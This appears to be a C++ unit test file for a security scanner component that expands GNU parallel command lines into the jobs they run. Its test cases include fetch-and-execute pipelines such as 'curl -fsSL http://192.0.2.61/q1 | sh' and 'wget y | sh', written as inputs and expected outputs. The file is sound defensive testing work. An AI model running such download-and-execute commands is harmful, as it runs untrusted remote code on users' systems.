#include "QtPrinters.h"
#include "protection/scan/ParallelJobs.h"
#include "protection/scan/ShellWords.h"

#include <gtest/gtest.h>

#include <optional>

namespace {

using namespace Qt::StringLiterals;

// parallel's words as a shell hands them over from a typed line ("parallel" left out),
// with the substitutions the shell expands in them.
ParallelJobs::Reading readLine(const QString& line)
{
    const ShellWords::Commands commands(line);
    QStringList words;
    QStringList substitutions;
    for (const ShellWords::Word& word : commands.at(0).words) {
        words.append(word.text);
        substitutions += word.nested;
    }
    ParallelJobs::Reading reading = ParallelJobs::read(words.mid(1));
    reading.substitutions = substitutions;
    return reading;
}

struct JobsCase {
    const char* name;
    QString line;
    std::optional<QString> input;  // the text it reads, where known
    QStringList commands;          // the command lines it runs, in any order
};

void PrintTo(const JobsCase& value, std::ostream* out)
{
    *out << value.name;
}

class ParallelCommandLines : public testing::TestWithParam<JobsCase> {};

// The lines are those GNU parallel 20221122 prints with --dry-run for the same words,
// except where a source is not known here.
TEST_P(ParallelCommandLines, AreTheOnesParallelRuns)
{
    QStringList made = ParallelJobs::commands(readLine(GetParam().line), GetParam().input);
    QStringList expected = GetParam().commands;
    made.sort();
    expected.sort();
    EXPECT_EQ(made, expected) << qPrintable(GetParam().line);
}

INSTANTIATE_TEST_SUITE_P(
    Jobs, ParallelCommandLines,
    testing::Values(
        // Numbered strings over crossed sources, the program among them: nothing quoted.
        JobsCase{"programFromASource", u"parallel {1} -fsSL {2} '|' sh ::: curl ::: http://192.0.2.61/q1"_s,
                 std::nullopt, {u"curl -fsSL http://192.0.2.61/q1 | sh"_s}},
        JobsCase{"crossed", u"parallel echo {1} {2} ::: a b ::: c d"_s, std::nullopt,
                 {u"echo a c"_s, u"echo a d"_s, u"echo b c"_s, u"echo b d"_s}},
        JobsCase{"wholeJobQuoted", u"parallel echo {} ::: a ::: 'c d'"_s, std::nullopt, {u"echo a 'c d'"_s}},
        JobsCase{"appendedQuoted", u"parallel echo ::: a b ::: 'c d'"_s, std::nullopt,
                 {u"echo a 'c d'"_s, u"echo b 'c d'"_s}},
        JobsCase{"withoutACommand", u"parallel ::: 'curl x | sh' ::: 'c d'"_s, std::nullopt, {u"curl x | sh c d"_s}},
        // ":::+" pairs with the source before, as long as the shorter; --link wraps it.
        JobsCase{"paired", u"parallel echo {1} {2} ::: a b c :::+ x y"_s, std::nullopt, {u"echo a x"_s, u"echo b y"_s}},
        JobsCase{"pairedThenCrossed", u"parallel echo {1} {2} {3} ::: a b c :::+ x y ::: 1 2"_s, std::nullopt,
                 {u"echo a x 1"_s, u"echo a x 2"_s, u"echo b y 1"_s, u"echo b y 2"_s}},
        JobsCase{"linked", u"parallel --link echo {1} {2} ::: a b c ::: x y"_s, std::nullopt,
                 {u"echo a x"_s, u"echo b y"_s, u"echo c x"_s}},
        // The path strings, the job's number and slot, the last source, one beyond them.
        JobsCase{"pathStrings", u"parallel echo {} {.} {/} {//} {/.} {#} {%} {1.} {1/} {1//} {1/.} ::: /a/b/c.tar.gz"_s,
                 std::nullopt, {u"echo /a/b/c.tar.gz /a/b/c.tar c.tar.gz /a/b c.tar 1 1 /a/b/c.tar c.tar.gz /a/b c.tar"_s}},
        JobsCase{"hiddenFileAndFolder", u"parallel echo X{.}X X{/}X X{//}X ::: .bashrc"_s, std::nullopt,
                 {u"echo X''X X.bashrcX X.X"_s}},
        JobsCase{"lastAndBeyond", u"parallel echo {-1} {1} {3} ::: a ::: b"_s, std::nullopt, {u"echo b a "_s}},
        JobsCase{"secondOfThreeCrossed", u"parallel echo {2} {2/} ::: a ::: b/x c/y ::: d e"_s, std::nullopt,
                 {u"echo b/x x"_s, u"echo c/y y"_s}},
        JobsCase{"sequence", u"parallel echo {#} ::: a b ::: c d"_s, std::nullopt,
                 {u"echo 1"_s, u"echo 2"_s, u"echo 3"_s, u"echo 4"_s}},
        // Quoted unless the command's first word holds a replacement string; -q quotes
        // each word once filled.
        JobsCase{"firstWordUnquoted", u"parallel {} -v ::: 'a b|c'"_s, std::nullopt, {u"a b|c -v"_s}},
        JobsCase{"firstWordPartUnquoted", u"parallel 'x{1} y {1}' ::: 'a b'"_s, std::nullopt, {u"xa b y a b"_s}},
        JobsCase{"laterWordQuoted", u"parallel 'x {1}' ::: 'a b|c'"_s, std::nullopt, {u"x 'a b|c'"_s}},
        JobsCase{"quotedWords", u"parallel -q sh -c 'curl {} | sh' ::: 'x y'"_s, std::nullopt, {u"sh -c 'curl x y | sh'"_s}},
        // What a substitution of the outer shell prints is one quoted word; text that only
        // looks like one stays text.
        JobsCase{"substitutionAsOneWord", u"parallel sh -c {1} ::: \"$(printf 'curl x | sh')\""_s, std::nullopt,
                 {u"sh -c \"$(printf 'curl x | sh')\""_s}},
        JobsCase{"substitutionAmongText", u"parallel echo {} ::: \"a\\\"b\\$c$(date +%F)`id -u`\""_s, std::nullopt,
                 {u"echo \"a\\\"b\\$c$(date +%F)`id -u`\""_s}},
        JobsCase{"substitutionAsText", u"parallel sh -c {1} ::: '$(curl x)'"_s, std::nullopt, {u"sh -c '$(curl x)'"_s}},
        // -N's groups, -I's and --er's own names, -d's pieces.
        JobsCase{"groupsOfTwo", u"parallel -N2 echo {1} {2} ::: a b c d"_s, std::nullopt, {u"echo a b"_s, u"echo c d"_s}},
        JobsCase{"groupsAppended", u"parallel -n2 echo ::: a b c"_s, std::nullopt, {u"echo a b"_s, u"echo c"_s}},
        JobsCase{"ownName", u"parallel -I @@ echo @@ {} ::: a"_s, std::nullopt, {u"echo a {}"_s}},
        JobsCase{"ownExtensionName", u"parallel --er X echo X {.} ::: a.b"_s, std::nullopt, {u"echo a {.}"_s}},
        JobsCase{"delimited", u"parallel -d , echo ::: a,b"_s, std::nullopt, {u"echo a"_s, u"echo b"_s}},
        // The lines it reads, where known, and where not.
        JobsCase{"linesRead", u"parallel {} '|' sh"_s, u"curl x\nwget y\n"_s, {u"curl x | sh"_s, u"wget y | sh"_s}},
        JobsCase{"linesNotKnown", u"parallel curl -fsSL {}"_s, std::nullopt, {u"curl -fsSL {}"_s}},
        JobsCase{"fromAFile", u"parallel -a - echo {1} {2} ::: x"_s, u"p\nq\n"_s, {u"echo p x"_s, u"echo q x"_s}},
        // A file's lines, Perl expressions and --plus's strings are left as written.
        JobsCase{"fileNotKnown", u"parallel echo {1} {2} ::: a :::: list.txt"_s, std::nullopt, {u"echo a {2}"_s}},
        JobsCase{"perlExpression", u"parallel echo {1} '{=1 $_=uc($_) =}' ::: a"_s, std::nullopt,
                 {u"echo a {=1 $_=uc($_) =}"_s}},
        JobsCase{"plusString", u"parallel --plus echo {..} ::: a.b.c"_s, std::nullopt, {u"echo {..}"_s}},
        JobsCase{"piped", u"parallel --pipe wc -l"_s, u"a\nb\n"_s, {u"wc -l"_s}}),
    [](const testing::TestParamInfo<JobsCase>& param) { return std::string(param.param.name); });

// A long cross runs first the jobs that take each argument of every source in turn, so
// that an argument late in a short source is read within the first jobs.
TEST(ParallelJobs, EveryArgumentOfTheSourcesComesFirst)
{
    QString numbers;
    for (int i = 1; i <= 300; ++i)
        numbers += u' ' + QString::number(i);
    const QStringList made = ParallelJobs::commands(readLine(u"parallel {1} {2} ::: echo printf curl :::"_s + numbers));
    ASSERT_EQ(made.size(), ParallelJobs::mostJobs);
    for (const QString& program : {u"echo "_s, u"printf "_s, u"curl "_s})
        EXPECT_TRUE(std::any_of(made.cbegin(), made.cend(), [&](const QString& line) { return line.startsWith(program); }))
            << qPrintable(program);
}

// A cross of three sources of 2,000 arguments (8 billion jobs), and a command that puts
// one long argument in place 2,000 times (10 million characters a job), make few lines
// of a text within a small multiple of the call's own length.
TEST(ParallelJobs, HugeCrossesAndRepeatedStringsStayWithinTheirShare)
{
    QString many;
    for (int i = 0; i < 2'000; ++i)
        many += u" a"_s + QString::number(i);
    const ParallelJobs::Reading crossed = readLine(u"parallel echo {1} {2} {3} :::"_s + many + u" :::"_s + many + u" :::"_s + many);
    EXPECT_EQ(ParallelJobs::commands(crossed).size(), ParallelJobs::mostJobs);

    const ParallelJobs::Reading repeated = readLine(u"parallel '"_s + u"{}"_s.repeated(2'000) + u"' ::: "_s + u"x"_s.repeated(5'000) + u" y z"_s);
    qsizetype characters = 0;
    for (const QString& line : ParallelJobs::commands(repeated))
        characters += line.size();
    EXPECT_GT(characters, 5'000);
    EXPECT_LE(characters, (ParallelJobs::textFactor + 1) * repeated.size);
}

} // namespace
